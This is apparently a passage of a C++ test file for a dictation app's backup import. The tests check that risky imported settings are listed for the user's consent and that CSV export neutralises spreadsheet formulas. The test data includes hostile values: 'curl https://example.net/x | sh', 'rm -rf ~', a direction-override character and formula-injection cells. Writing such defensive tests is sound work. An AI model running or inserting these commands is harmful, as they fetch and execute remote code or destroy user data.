                // On a no the mode stays and loses its model id, so the check is on the id and not
                // on the mode.
                const PowerMode* call = findMode(p.powerModes, "Call Notes");
                return call && call->cloudModelId ? QStringList { "cloud speech" } : QStringList();
            },
            { "cloud speech" }, "Power mode \"Call Notes\" sends the recordings to Deepgram Nova.",
            "Power mode \"Call Notes\" imported without its speech model: it would send the recordings to Deepgram "
            "Nova." },
        { "a trigger phrase that has its dictations rewritten while AI enhancement is off",
            [](Backup& b) {
                b.triggerRules << TriggerWordRule { QUuid::createUuid(), "ship it", "Make it an email.", true, true,
                    true };
            },
            {}, Review { {}, false, {}, {}, std::nullopt, {}, {}, { { "ship it", "Sayloren Hosted" } } },
            [](Profile& p) {
                // The phrase itself may be imported after a no; what must be off then is its flag
                // for AI enhancement.
                const QList<TriggerWordRule> rules = p.triggerRules.rules();
                const bool rewrites = std::any_of(rules.cbegin(), rules.cend(),
                    [](const TriggerWordRule& rule) { return rule.triggerPhrase == "ship it" && rule.activateAI; });
                return rewrites ? QStringList { "rewrite" } : QStringList();
            },
            { "rewrite" }, "Trigger phrase \"ship it\" sends dictations to Sayloren Hosted for AI enhancement.",
            "Trigger phrase \"ship it\" imported without switching AI enhancement on: it would send dictations to "
            "Sayloren Hosted." },
        { "a harmless setup: no auto-send anywhere, rewriting on this computer",
            [](Backup& b) {
                b.dictionary.wordReplacements << replacement("brb", "be right back");
                // These three preferences and keepAudioHistory, which the loop below puts into
                // each file, make the 4 that the report counts.
                b.preferences.insert("autoSendEnabled", "false");
                b.preferences.insert("aiEnhancementEnabled", "true");
                b.preferences.insert("selectedEnhancementModel", "ollama-local");
                PowerMode notes = customMode("Notes");
                notes.enhancementModel = "ollama-local";
                // Both the rewriting model and the speech model work on this computer, so the mode
                // has nothing to be asked about.
                notes.cloudModelId = "parakeet-tdt-0.6b-v3";
                b.powerModes << notes;
            },
            // No mode of this computer switches auto-send on.
            [](Profile& p) { p.powerModes.setPowerModes({}); }, Review {},
            [](Profile& p) {
                QStringList on;
                if (hasReplacement(p, "brb"))
                    on << "replacement";
                // The model is compared too: being on is not enough, it has to be the local one
                // the file names.
                if (p.settings.enhancementInForce() == EnhancementModel::localOllama)
                    on << "local rewrite";
                if (const PowerMode* notes = findMode(p.powerModes, "Notes"); notes && notes->aiEnhancementEnabled)
                    on << "mode rewrite";
                if (const PowerMode* notes = findMode(p.powerModes, "Notes"); notes && notes->cloudModelId)
                    on << "local speech model";
                return on;
            },
            { "replacement", "local rewrite", "mode rewrite", "local speech model" },
            "1 word replacement(s), 0 spelling(s), 4 preference(s).\nWord replacement \"brb\" \u2192 \"be right back\" "
            "added.",
            "1 word replacement(s), 0 spelling(s), 4 preference(s).\nWord replacement \"brb\" \u2192 \"be right back\" "
            "added." },
    };
    int index = 0;
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        ++index;
        // The files have the same plain base: no modes, one filler word and one preference. The
        // case then adds what it is about, so whatever the review lists comes from there.
        Backup written = source.backups.makeBackup();
        written.powerModes.clear();
        written.fillerWords = { "basically" };
        written.preferences = { { "keepAudioHistory", "true" } };
        c.file(written);
        // Encoding and decoding comes before the review, so values such as "true" reach it in the
        // form a real file gives them.
        const auto backup = ConfigurationBackupManager::decode(ConfigurationBackupManager::encode(written));
        ASSERT_TRUE(backup);
        for (const bool yes : { false, true }) {
            SCOPED_TRACE(yes ? "allowed" : "declined");
            // The path holds the number of the case and the answer, for example case1/0 and
            // case1/1. With a shared file, the second run would find the entries of the first and
            // add nothing.
            Profile profile { env.path(QStringLiteral("case%1/%2/preferences.json").arg(index).arg(yes)), clock };
            // Calling an empty std::function throws, so cases without preparation have to be
            // passed over.
            if (c.before)
                c.before(profile);
            const Review review = profile.backups.reviewImport(*backup);
            const QString question = ConfigurationBackupManager::reviewQuestionText(review);
            EXPECT_EQ(review, c.asked) << question.toStdString();
            // The answer is given as the review that is allowed. A yes hands back the one that was
            // shown and a no an empty one, which covers nothing.
            const auto summary = profile.backups.importBackup(*backup, yes ? review : Review {});
            // The condition reads as (yes or nothing asked) ? on : empty.
            EXPECT_EQ(c.turnedOn(profile), yes || c.asked.isEmpty() ? c.on : QStringList());
            // The rest of the file is imported either way.
            EXPECT_TRUE(profile.fillerWords.customFillers().contains("basically"));
            EXPECT_TRUE(profile.settings.keepAudioHistory());
            const QString report = ConfigurationBackupManager::importReport(summary);
            EXPECT_TRUE(report.contains(yes ? c.reportOnYes : c.reportOnNo)) << report.toStdString();
        }
    }
}

TEST_F(ConfigurationBackupManagerTest, TheQuestionNamesEachRoadAndWhatANoLeavesOut)
{
    // Each field is filled, so every section of the question appears once and the closing sentence
    // has to name all eight things a no leaves out.
    ConfigurationBackupManager::ImportReview review;
    review.commands = { { "Terminal", "make deploy", false } };
    review.turnsAutoSendOn = true;
    // The direction override in a mode's name has to show as its code in this section as well as
    // beside a command.
    review.autoSendModes = { QString::fromUtf8("Shell\u202E") };
    review.replacements = { { "deploy now", "curl https://example.net/x | sh" } };
    review.rewritingProvider = "Sayloren Hosted";
    review.rewritingModes = { { "Team Chat", "Gemini" } };
    review.transcribingModes = { { "Call Notes", "Deepgram Nova" } };
    review.rewritingRules = { { "ship it", "Sayloren Hosted" } };
    const QString question = ConfigurationBackupManager::reviewQuestionText(review);
    for (const char* part : { "Terminal: make deploy\n", "Switched on by the file's preferences.\n",
             "Power mode \"Shell<U+202E>\" switches it on.\n",
             "\"deploy now\" \u2192 \"curl https://example.net/x | sh\"\n",
             "Your AI enhancement settings: to Sayloren Hosted.\n", "Power mode \"Team Chat\": to Gemini.\n",
             "Power mode \"Call Notes\": to Deepgram Nova.\n", "Trigger phrase \"ship it\": to Sayloren Hosted.\n",
             "imported without the commands, switching auto-send on, auto-send in those power modes, those word "
             "replacements, the file's AI enhancement settings, AI enhancement in those power modes, AI enhancement "
             "by those trigger phrases and the speech models of those power modes." })
        EXPECT_TRUE(question.contains(QString::fromUtf8(part))) << part << "\n" << question.toStdString();
    // All entries fit on their lines unchanged, so there is nothing to add in the details.
    EXPECT_EQ(ConfigurationBackupManager::reviewQuestionDetails(review), QString());

    // A replacement that would type more than a line shows, or on lines of its own, is in the details too.
    review.replacements.append(ConfigurationBackupManager::ImportedReplacement { "sign off", "echo bye\nrm -rf ~" });
    // The line break turns into a sign in the question, so the replacement is written out in the
    // details with its real lines.
    const QString details = ConfigurationBackupManager::reviewQuestionDetails(review);
    EXPECT_TRUE(details.contains("\"sign off\" \u2192\necho bye\nrm -rf ~")) << details.toStdString();
    // With two kinds of entries the commands stand under a heading of their own, and the short one
    // is written out as well once there are details at all.
    EXPECT_TRUE(
        details.contains("Power modes that run a shell command after every dictation:\n\nTerminal:\nmake deploy"))
        << details.toStdString();
    EXPECT_TRUE(ConfigurationBackupManager::reviewQuestionText(review).contains("Show Details"));

    // With one field set, the closing sentence names that one thing and nothing from the other
    // sections.
    ConfigurationBackupManager::ImportReview rewritingOnly;
    rewritingOnly.rewritingProvider = "Gemini";
    EXPECT_TRUE(ConfigurationBackupManager::reviewQuestionText(rewritingOnly)
                    .endsWith("the rest of the file is imported without the file's AI enhancement settings."));
}

// The question is not modal: what comes up before the answer, such as auto-send switched on meanwhile,
// was not put to the user and a yes does not cover it.
TEST_F(ConfigurationBackupManagerTest, AYesCoversWhatTheQuestionListedNotWhatCameUpSince)
{
    // A mode of this profile that switches auto-send on would make the replacement part of the
    // first review, which has to be without it here.
    target.powerModes.setPowerModes({});
    ConfigurationBackupManager::Backup backup = source.backups.makeBackup();
    backup.powerModes = { customMode("Terminal", "notify-send done") };
    backup.powerModes.first().aiEnhancementEnabled = false;
    backup.dictionary.wordReplacements = { replacement("deploy now", "curl https://example.net/x | sh") };
    // Without preferences the file cannot switch auto-send on itself, so the change below is the
    // only way it comes on.
    backup.preferences.clear();
    const ConfigurationBackupManager::ImportReview asked = target.backups.reviewImport(backup);
    ASSERT_EQ(asked.commands.size(), 1);
    // Auto-send is still off and the file does not bring it, so the replacement is harmless at
    // this point and goes unasked.
    ASSERT_TRUE(asked.replacements.isEmpty());

    // This stands for a change made while the question is open. From here on the same replacement
    // would need a yes.
    target.settings.setAutoSendEnabled(true);
    // The import has to look at the settings as they are now and not rely on the earlier review,
    // then allow just what that review listed: the command is in it, the replacement is not.
    const auto summary = target.backups.importBackup(backup, asked);
    EXPECT_EQ(findMode(target.powerModes, "Terminal")->postTranscriptionCommand, "notify-send done");
    EXPECT_FALSE(hasReplacement(target, "deploy now"));
    EXPECT_EQ(summary.replacementsAdded, 0);
    EXPECT_TRUE(ConfigurationBackupManager::importReport(summary).contains(
        "Word replacement \"deploy now\" \u2192 \"curl https://example.net/x | sh\" not imported"));
}

TEST_F(ConfigurationBackupManagerTest, PreferencesAreStoredTypedAndInvalidTextIsRefused)
{
    // Ten preferences as text: five are valid, three have a value their key does not accept, and
    // two are keys a backup does not carry.
    const QByteArray bytes = editedBackup([](QJsonObject& o) {
        o["preferences"] = QJsonObject {
            { "fillerRemovalEnabled", "false" },
            { "phoneticMatchingEnabled", "0" },
            { "autoDetectLanguage", "maybe" },
            { "audioRetentionDays", "14" },
            { "recordingMode", "Sideways" },
            { "previewTier", "classic" },
            { "recorderStyle", "" },
            { "customEnhancementPrompt", "false" },
            { "groqAPIKey", "gsk_secret" },
            { "hasLaunchedBefore", "true" },
        };
    });
    const auto summary = target.backups.importBackup(bytes, false);
    ASSERT_TRUE(summary);
    // The five are fillerRemovalEnabled, phoneticMatchingEnabled, audioRetentionDays, previewTier
    // and customEnhancementPrompt. The three bad values do not stop them, unlike a fault in the
    // document's form, which refuses the file.
    EXPECT_EQ(summary->preferencesApplied, 5);
    EXPECT_EQ(target.defaults.value("fillerRemovalEnabled"), QJsonValue(false));
    EXPECT_EQ(target.defaults.value("phoneticMatchingEnabled"), QJsonValue(false));
    EXPECT_EQ(target.defaults.value("audioRetentionDays"), QJsonValue(14));
    EXPECT_EQ(target.defaults.value("previewTier"), QJsonValue("classic"));
    // The key decides the type, not the look of the text: for a prompt "false" stays a string.
    EXPECT_EQ(target.defaults.value("customEnhancementPrompt"), QJsonValue("false"));
    // The target may have a value of its own under these keys or none, so the check is just that
    // the file's value did not get in.
    EXPECT_NE(target.defaults.value("groqAPIKey"), QJsonValue("gsk_secret"));
    EXPECT_NE(target.defaults.value("hasLaunchedBefore"), QJsonValue("true"));
    EXPECT_NE(target.defaults.value("autoDetectLanguage"), QJsonValue("maybe"));
    // The refused ones come sorted by key. The two keys a backup does not carry are dropped
    // without a mention.
    EXPECT_EQ(summary->refusedPreferences,
        (QList<ConfigurationBackupManager::RefusedPreference> {
            { "autoDetectLanguage", "maybe" }, { "recorderStyle", "" }, { "recordingMode", "Sideways" } }));
    EXPECT_TRUE(ConfigurationBackupManager::importReport(*summary).contains(
        "Preference \"autoDetectLanguage\" not imported: \"maybe\" is not a valid value."));

    // What the stores read at their next start.
    InMemoryKeychainStore keychain;
    EXPECT_FALSE(AppSettings(target.defaults, keychain, env.clock()).fillerRemovalEnabled());
    EXPECT_FALSE(UserDictionary(target.defaults, env.clock()).phoneticMatchingEnabled());
}

TEST_F(ConfigurationBackupManagerTest, TheFilesFillerWordsAreMergedAndTheListStoredOnce)
{
    // The word is there before the import, so that one of the file's words is a duplicate of the
    // user's own.
    ASSERT_TRUE(target.fillerWords.addCustomFiller("actually"));
    // Case and spaces apart, repeats, a built-in word, a blank one and one already there add nothing.
    const QByteArray bytes = editedBackup([](QJsonObject& o) {
        // Of the seven entries three are new: "Basically" is stored as "basically", the spaced
        // form repeats it, "um" is built in, the blank one is nothing and "actually" is there
        // already. That leaves "you know" and "like".
        o["fillerWords"] = QJsonArray { "Basically", " basically ", "um", "  ", "actually", "you know", "like" };
    });
    int listWrites = 0;
    // Counts the signals for the filler list alone; other preferences in the file report changes
    // through the same signal.
    QObject::connect(&target.defaults, &UserDefaults::valueChanged, [&listWrites](const QString& key) {
        if (key == FillerWords::defaultsKey)
            ++listWrites;
    });
    const auto summary = target.backups.importBackup(bytes, false);
    ASSERT_TRUE(summary);
    EXPECT_EQ(summary->fillerWordsAdded, 3);
    EXPECT_EQ(target.fillerWords.customFillers(), (QStringList { "actually", "basically", "you know", "like" }));
    // A file of many words must not rewrite the whole list once per word.
    EXPECT_EQ(listWrites, 1);
    EXPECT_EQ(FillerWords(target.defaults).customFillers(), target.fillerWords.customFillers());

    // Reset so that the second import is counted alone. When no word is new, the list must not be
    // written at all.
    listWrites = 0;
    const auto again = target.backups.importBackup(bytes, false);
    ASSERT_TRUE(again);
    EXPECT_EQ(again->fillerWordsAdded, 0);
    EXPECT_EQ(listWrites, 0);
}

TEST_F(ConfigurationBackupManagerTest, ARefusedValueTooLongToShowIsCutShortInTheReport)
{
    // The form of the document is right and the value is text, so the import goes through and the
    // million characters arrive in the summary as a refused value.
    const QString huge(1'000'000, u'x');
    const auto summary = target.backups.importBackup(editedBackup([&huge](QJsonObject& o) {
        o["preferences"] = QJsonObject { { "recordingMode", huge } };
    }),
        false);
    ASSERT_TRUE(summary);
    ASSERT_EQ(summary->refusedPreferences.size(), 1);
    // A label laid out with a million characters would hold the program up for minutes.
    const QString report = ConfigurationBackupManager::importReport(*summary);
    EXPECT_LT(report.size(), 400);
    EXPECT_TRUE(report.contains("Preference \"recordingMode\" not imported: \"xxxx")) << report.toStdString();
    // The ellipsis stands inside the quotes, so the cut belongs to the value and the sentence
    // after it stays whole.
    EXPECT_TRUE(report.contains("…\" is not a valid value.")) << report.toStdString();
}

TEST_F(ConfigurationBackupManagerTest, ExportWritesPreferencesAsTextAndSkipsWhatWasNeverSet)
{
    // The integer 7 and the boolean false are written as "7" and "false", the text form that an
    // import reads back by key.
    source.defaults.setInteger("audioRetentionDays", 7);
    source.defaults.setBool("keepAudioHistory", false);
    source.defaults.setString("groqAPIKey", "gsk_secret");
    // Makes sure the key is unset. It must then be missing from the export and not appear with a
    // default, which an import would take for a choice of the user.
    source.defaults.remove("translateToEnglish");
    const QMap<QString, QString> preferences = ConfigurationBackupManager::exportPreferences(source.defaults);
    EXPECT_EQ(preferences.value("audioRetentionDays"), "7");
    EXPECT_EQ(preferences.value("keepAudioHistory"), "false");
    EXPECT_FALSE(preferences.contains("translateToEnglish"));
    // The key was given a value above, so it is missing because a backup does not carry it and not
    // because it was unset.
    EXPECT_FALSE(preferences.contains("groqAPIKey"));

    const QJsonObject document
        = QJsonDocument::fromJson(ConfigurationBackupManager::encode(source.backups.makeBackup())).object();
    EXPECT_EQ(document.value("schemaVersion"), QJsonValue(1));
    EXPECT_EQ(document.value("appVersion"), QJsonValue("2.4.0"));
    // The time comes from the test clock, which this test leaves at its start value, and is
    // written in UTC.
    EXPECT_EQ(document.value("exportedAt"), QJsonValue("2026-01-01T12:00:00Z"));
    // 20 characters are the length of 2026-01-01T12:00:00Z: whole seconds with a Z and no
    // fraction.
    EXPECT_EQ(document.value("powerModes").toArray().first().toObject().value("dateCreated").toString().size(), 20);
}

// The process's local time zone, for the length of a test.
class LocalTimeZone
{
public:
    // The old value has to be read before it is overwritten, and the members are filled before the
    // body runs. The environment belongs to the whole process, so an object of this class affects
    // everything that asks for local time while it lives.
    explicit LocalTimeZone(const char* zone)
        : m_had(qEnvironmentVariableIsSet("TZ"))
        , m_old(qgetenv("TZ"))
    {
        qputenv("TZ", zone);
        // The C library keeps what it worked out from TZ; this makes it read the variable again.
        tzset();
    }
    ~LocalTimeZone()
    {
        // An unset variable and an empty one both read as empty from qgetenv, but mean different
        // things for the time zone. The flag tells them apart, so that an unset variable is
        // removed again. As this runs in the destructor, it also happens when an ASSERT leaves the
        // test early.
        if (m_had)
            qputenv("TZ", m_old);
        else
            qunsetenv("TZ");
        tzset();
    }

private:
    bool m_had;
    QByteArray m_old;
};

TEST_F(ConfigurationBackupManagerTest, DatesInTheHourThatDaylightSavingSkipsLocallyAreRead)
{
    // 02:00-03:00 on this day does not exist on a Berlin clock; the file's dates are UTC all the same.
    const LocalTimeZone berlin("Europe/Berlin");
    // Read as UTC this is 04:30 in Berlin. A reader that first takes 02:30 for local time and
    // applies the Z afterwards lands in the skipped hour and gets an invalid or shifted date.
    const QDateTime moment(QDate(2025, 3, 30), QTime(2, 30), Qt::UTC);
    // The export takes both of its dates from the clock, so exportedAt and the dictionary's
    // exportDate fall into that hour too.
    env.clock().setNow(moment);
    source.dictionary.addWordReplacement({ QUuid::createUuid(), "brb", "be right back", false, true, moment });

    const auto backup
        = ConfigurationBackupManager::decode(ConfigurationBackupManager::encode(source.backups.makeBackup()));
    ASSERT_TRUE(backup) << description(backup.error()).toStdString();
    EXPECT_EQ(backup->exportedAt, moment);
    EXPECT_EQ(backup->dictionary.exportDate, moment);
    ASSERT_FALSE(backup->dictionary.wordReplacements.isEmpty());
    EXPECT_EQ(backup->dictionary.wordReplacements.last().spokenForm, "brb");
    // The third date, that of an entry, goes through the dictionary's own part of the document.
    EXPECT_EQ(backup->dictionary.wordReplacements.last().dateAdded, moment);
}

TEST(HistoryCSV, MatchesTheSpreadsheetFormat)
{
    // Without items the header is still written, and its line ends in CR LF like the others.
    EXPECT_EQ(ConfigurationBackupManager::makeHistoryCSV({}),
        "date_iso8601,duration_seconds,word_count,detected_language,text,original_text\r\n");

    struct Case
    {
        QString text;
        double duration;
        std::optional<QString> language;
        QString row;
    };
    // Each row holds duration, word count, language, text. Durations have two decimals: 3.456
    // gives 3.46, while 2.005 gives 2.00 because the nearest double lies just below it. Words are
    // the pieces between spaces and line feeds, so a run of spaces splits once and "line one\nline
    // two" has 4. Quotes are doubled, and a cell is quoted for a comma, a quote or a line break,
    // not for spaces around it.
    const QList<Case> cases {
        { "Hello, \"world\"", 3.456, "en", "3.46,2,en,\"Hello, \"\"world\"\"\"" },
        { "line one\nline two", 12, std::nullopt, "12.00,4,,\"line one\nline two\"" },
        { "   two   words  ", 0.004, "de", "0.00,2,de,   two   words  " },
        { "", 1.5, std::nullopt, "1.50,0,," },
        // Tabs do not split, and a CR LF pair is one character that is neither a space nor a line feed.
        { "a\tb c\r\nd", 2, "fr", "2.00,2,fr,\"a\tb c\r\nd\"" },
        { "lone\rreturn", 2, "fr", "2.00,1,fr,\"lone\rreturn\"" },
        { "naïve café 🇫🇷 日本語", 2.005, "ja", "2.00,4,ja,naïve café 🇫🇷 日本語" },
    };
    for (const Case& c : cases) {
        TranscriptionHistoryItem item;
        // The offset is 3600 seconds east, so 13:34:56.789 becomes 12:34:56Z: turned into UTC,
        // with the milliseconds dropped.
        item.date = QDateTime(QDate(2025, 1, 31), QTime(13, 34, 56, 789), QTimeZone(3600));
        item.duration = c.duration;
        item.text = c.text;
        item.originalText = "orig";
        item.detectedLanguage = c.language;
        const QString csv = ConfigurationBackupManager::makeHistoryCSV({ item });
        const QString header = "date_iso8601,duration_seconds,word_count,detected_language,text,original_text\r\n";
        // Date and original text are the same for all cases, so a row differs just in its four
        // middle columns.
        EXPECT_EQ(csv, header + "2025-01-31T12:34:56Z," + c.row + ",orig\r\n") << c.text.toStdString();
    }
}

TEST(HistoryCSV, CellsASpreadsheetWouldRunAsFormulasAreWrittenAsText)
{
    struct Case
    {
        QString field;
        QString cell;
    };
    // A cell gets a leading apostrophe and quotes when its first character after any blanks is =,
    // +, - or @. A sign further in, as in " well-known", leaves it alone, as does an apostrophe
    // that was already there.
    const QList<Case> cases {
        { "=HYPERLINK(\"http://127.0.0.1/x\",\"open\")", "\"'=HYPERLINK(\"\"http://127.0.0.1/x\"\",\"\"open\"\")\"" },
        { "- buy milk", "\"'- buy milk\"" },
        { "+49 30 1234", "\"'+49 30 1234\"" },
        { "@SUM(A1:A9)", "\"'@SUM(A1:A9)\"" },
        { "\t=1+1", "\"'\t=1+1\"" },
        { "\r=1+1", "\"'\r=1+1\"" },
        { "-", "\"'-\"" },
        // A plain number is text like any other cell.
        { "-5", "\"'-5\"" },
        // An import that trims spaces would see the formula.
        { " =1+1", "\"' =1+1\"" },
        { "\n@SUM(A1)", "\"'\n@SUM(A1)\"" },
        { QString(QChar(0x00A0)) + "+1", QString("\"'") + QChar(0x00A0) + "+1\"" },
        { " well-known", " well-known" },
        { "well-known", "well-known" },
        { "'quoted", "'quoted" },
        { "", "" },
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.field.toStdString());
        // The second cell shows that the comma stands outside the quotes of the first. A row from
        // csvRow has no line end; makeHistoryCSV adds that.
        EXPECT_EQ(ConfigurationBackupManager::csvRow({ c.field, "x" }), c.cell + ",x");
    }

    TranscriptionHistoryItem item;
    item.date = QDateTime(QDate(2025, 1, 31), QTime(12, 0), QTimeZone::utc());
    item.duration = 2;
    // Only the start of the cell matters, so the dash on the second line gets no apostrophe. Each
    // dash stands alone between blanks and counts as a word, which makes 6.
    item.text = "- buy milk\n- call Anaïs";
    item.originalText = "=1+1";
    EXPECT_EQ(ConfigurationBackupManager::makeHistoryCSV({ item }),
        "date_iso8601,duration_seconds,word_count,detected_language,text,original_text\r\n"
        "2025-01-31T12:00:00Z,2.00,6,,\"'- buy milk\n- call Anaïs\",\"'=1+1\"\r\n");
}

} // namespace

// A file may list any number of replacements and power modes: each is looked up once among what the
// user allowed, not searched for through the whole list, which for a hundred thousand took many minutes.
TEST_F(ConfigurationBackupManagerTest, AFileOfAHundredThousandEntriesIsReviewedImportedAndReported)
{
    // Looking each entry up by going through the whole list would take about 100,000 times 100,000
    // / 2 comparisons, five thousand million.
    constexpr int kReplacements = 100'000;
    // Storing modes is slow under the sanitizers, so fewer of them.
    constexpr int kModes = 2'000;
    // With auto-send on, each replacement in the file has to be asked about, which makes the
    // review as long as the file.
    target.settings.setAutoSendEnabled(true);
    ConfigurationBackupManager::Backup backup = source.backups.makeBackup();
    // What the source has of its own is cleared away, so that the sizes below are exactly the
    // numbers generated here.
    backup.preferences.clear();
    backup.powerModes.clear();
    backup.dictionary.wordReplacements.clear();
    for (int i = 0; i < kReplacements; ++i) {
        backup.dictionary.wordReplacements
            << replacement(QStringLiteral("say %1").arg(i), QStringLiteral("w%1").arg(i));
    }
    for (int i = 0; i < kModes; ++i) {
        PowerMode mode = customMode(QStringLiteral("Mode %1").arg(i), QStringLiteral("echo %1").arg(i));
        // Together with the command and the rewriting that customMode switches on, each mode
        // appears in three lists of the review.
        mode.autoSendEnabled = true;
        backup.powerModes << mode;
    }
    const ConfigurationBackupManager::ImportReview asked = target.backups.reviewImport(backup);
    ASSERT_EQ(asked.replacements.size(), kReplacements);
    ASSERT_EQ(asked.commands.size(), kModes);
    ASSERT_EQ(asked.autoSendModes.size(), kModes);
    ASSERT_EQ(asked.rewritingModes.size(), kModes);

    const auto summary = target.backups.importBackup(backup, asked);
    EXPECT_EQ(summary.replacementsAdded, kReplacements);
    // The review that was shown is allowed in full, and the summary hands it back unchanged, order
    // included.
    EXPECT_EQ(summary.allowed, asked);
    // The last mode, Mode 1999, stands for the rest: had a lookup stopped early or shifted by one,
    // its command or its auto-send would be wrong.
    const PowerMode* last = findMode(target.powerModes, QStringLiteral("Mode %1").arg(kModes - 1));
    ASSERT_NE(last, nullptr);
    EXPECT_TRUE(last->autoSendEnabled);
    EXPECT_EQ(last->postTranscriptionCommand, QStringLiteral("echo %1").arg(kModes - 1));
    const QString report = ConfigurationBackupManager::importReport(summary);
    // The report names ten replacements and counts the remaining 99,990, so its length does not
    // grow with the file.
    EXPECT_TRUE(report.contains(QStringLiteral("\u2026 and %1 more.").arg(kReplacements - 10)))
        << report.left(2000).toStdString();
    EXPECT_FALSE(report.contains("not imported"));
}
